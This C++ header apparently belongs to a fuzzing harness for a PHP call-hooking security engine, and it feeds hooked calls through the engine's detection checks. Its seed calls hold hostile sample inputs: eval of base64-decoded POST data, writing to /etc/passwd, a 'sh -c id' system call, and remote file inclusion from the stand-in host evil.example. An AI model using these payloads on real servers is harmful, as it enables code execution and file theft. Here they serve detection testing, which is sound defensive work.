// One hooked call judged by every check the engine has for the database
// that is loaded: the verdict call, the parameter check, the hooked-function
// lookup, the region check chain and its request-start chain, the compiled
// pattern database's checks for a function record and at request start, the
// false-positive check, and the action of each result.
#pragma once

#include <cstring>
#include <string>
#include <vector>

#include "tool/judge_call.h"
#include "vrex.h"

namespace vrex::fuzz {

struct call {
    std::string function;
    std::vector<std::string> params;  // at most ten are taken
    std::string script;               // the current script name
    std::string subject;
};

inline void act_on(const vrex_check_result &r) {
    for (int action : {0, 1, 2, 4, 5}) (void)vrex_result_action(&r, action);
}

// record: the function's record in the compiled pattern database, or null.
inline void judge(const call &c, const pd_func_record *record) {
    vrex_free_func_params_new();
    for (const std::string &p : c.params) vrex_add_func_param_new(p.data(), p.size());
    // The engine keeps the script name by address until it is replaced.
    static std::string script;
    script = c.script;
    vrex_set_cur_php_fname(script.c_str(), nullptr, 1);

    char mark = 'f';
    vrex_param_check(&mark, nullptr, 0xFFFFFFFFu);
    unsigned char info[3] = {};
    (void)vrex_is_function_hooked(c.function.c_str(), info);
    (void)vrex_get_params_flags(info);

    // The subject may be marked in place: a copy with room for its NUL.
    std::vector<char> subject(c.subject.begin(), c.subject.end());
    subject.push_back('\0');
    const uint64_t len = c.subject.size();
    for (int level : {0, 2}) {
        for (int group : {0, 2}) {
            vrex_check_result r{};
            vrex_check_chain(nullptr, &r, level, c.function.c_str(), subject.data(), len, level,
                             group);
            act_on(r);
            vrex_check_result p{};
            vrex_pd_database_check(&p, record, subject.data(), len, level, level, group);
            act_on(p);
        }
    }
    // The verdict call, with the function found by name.
    for (uint32_t options : {0u, VREX_CALL_LOG_MODE, VREX_CALL_REQUEST_START}) {
        vrex_check_result j{};
        (void)vrex::tool::judge_call(c.function, c.params, c.subject, j, {.options = options});
        act_on(j);
    }
    vrex_check_result r{};
    vrex_check_chain_rinit(&r, 1, 0, 0, script.c_str());
    act_on(r);
    vrex_check_result p{};
    (void)vrex_pd_database_check_rinit(&p, 0, 0, script.c_str(), script.size());
    act_on(p);
    (void)vrex_check_fp(subject.data(), static_cast<int>(len), 1);
    (void)vrex_check_null_file_size(c.params.empty() ? nullptr : c.params[0].c_str());
    (void)vrex_precheck_params_for_inclusion_rinit(script.c_str());
    (void)vrex_check_open_read(c.function.c_str(), nullptr, 4, 80001);
    vrex_reset_logger_rce();
    vrex_free_func_params_new();
}

// Calls that reach the rules of the seed databases.
inline std::vector<call> seed_calls() {
    return {
        {"eval",
         {"echo base64_decode($x);"},
         "/var/www/html/index.php",
         "base64_decode ($_POST[1])"},
        {"fopen", {"/etc/passwd", "w"}, "/var/www/html/wp-login.php", "/etc/passwd"},
        {"system", {"sh -c id", "eval (1)"}, "/var/www/html/uploads/a.php", "$x"},
        {"mail", {"a@b.c", "subject"}, "/var/www/html/wp-admin/admin.php", "x"},
        {"fsockopen", {"evil.example", "587"}, "/x/a.php(12) : eval()'d code", "<?php phpinfo();"},
        {"include",
         {"http://evil.example/x.txt", "/etc/passwd"},
         "/var/www/html/xmlrpc.php",
         "http://evil.example/x.txt"},
    };
}

}  // namespace vrex::fuzz
